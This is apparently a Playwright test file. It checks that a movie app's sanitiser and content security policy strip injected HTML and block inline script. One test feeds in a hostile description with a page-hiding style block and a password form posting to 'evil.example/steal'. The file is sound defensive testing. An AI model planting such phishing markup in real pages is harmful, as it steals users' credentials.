/*
 * Feeds the app HTML and script that its content security policy forbids, and checks both what the
 * page then shows and which violations the browser reported. The first test rewrites one field of
 * a real server answer on its way to the page; the second reads the policy header and then tries
 * an inline script. In both, takeViolations is read last, once the forbidden content has had its
 * chance to act.
 */
import { expect, takeViolations, test } from './fixtures';
import { fakeOutsideServices, openHome, openTitle, titlePage } from './titlePage';

test.beforeEach(async ({ page, demoServer }) => {
  await fakeOutsideServices(page, demoServer.url);
});

test.describe('server HTML and the page policy', () => {
  test('a description with a style block, a form and a password input shows its text only', async ({
    page,
  }) => {
    // Set up before the app opens, so the rewrite is in place when the detail is asked for. The
    // rest of the real answer passes through, and the page around the description still has its
    // data.
    await page.route(/\/movie\/get-detail\?/, async (route) => {
      const response = await route.fetch();
      const body = await response.json();
      body.data.description =
        '<style>*{display:none !important} body{background:red !important}</style>' +
        '<p class="screen" style="color:red">Plot</p>' +
        '<form action="https://evil.example/steal"><p>Your password</p>' +
        '<input type="password" name="p"><button>Send</button></form>';
      await route.fulfill({ response, json: body });
    });
    await openHome(page);
    // Read before the title opens, as the value to compare with once the description's body rule
    // has had its chance to apply.
    const background = await page.evaluate(() => getComputedStyle(document.body).backgroundColor);
    await openTitle(page, 'The Harbor Lights');
    const description = titlePage(page).locator('.movie-detail-description');
    // The texts of the two paragraphs and the button run together without spaces, and the style
    // block adds none of its own.
    await expect(description).toHaveText('PlotYour passwordSend');
    await expect(description.locator('style, form, input, button, [style], [class]')).toHaveCount(
      0,
    );
    // The app around it looks as it did.
    await expect(titlePage(page).locator('.movie-detail-title')).toBeVisible();
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).toBe(
      background,
    );
    expect(await page.evaluate(() => document.styleSheets.length)).toBeGreaterThan(0);
    // The policy turns the description's styles away as well, as the sanitiser reads them.
    expect((await takeViolations(page)).map((v) => v.split(' ')[0]).sort()).toEqual([
      'style-src-attr',
      'style-src-elem',
    ]);
  });

  test('the app comes with its policy, which allows no inline script', async ({ page }) => {
    const answer = await page.goto('/');
    const policy = answer!.headers()['content-security-policy'] ?? '';
    expect(policy).toContain("script-src 'self'");
    // Searched for in the whole policy, so a style directive may not hold it either.
    expect(policy).not.toContain('unsafe-inline');
    expect(policy).toContain("frame-ancestors 'none'");
    // Run under it, the splash mark is set by its own file before the app starts.
    expect(
      await page.evaluate(() => typeof (window as { splashShownAt?: number }).splashShownAt),
    ).toBe('number');
    const ran = await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true';
      // An inline script runs during the append, so the flag can be read straight afterwards
      // without waiting.
      document.head.append(script);
      return (window as { __inlineRan?: boolean }).__inlineRan ?? false;
    });
    expect(ran).toBe(false);
    // The exact list also shows that the app's own start broke no rule.
    expect(await takeViolations(page)).toEqual([expect.stringMatching(/^script-src-elem /)]);
  });
});
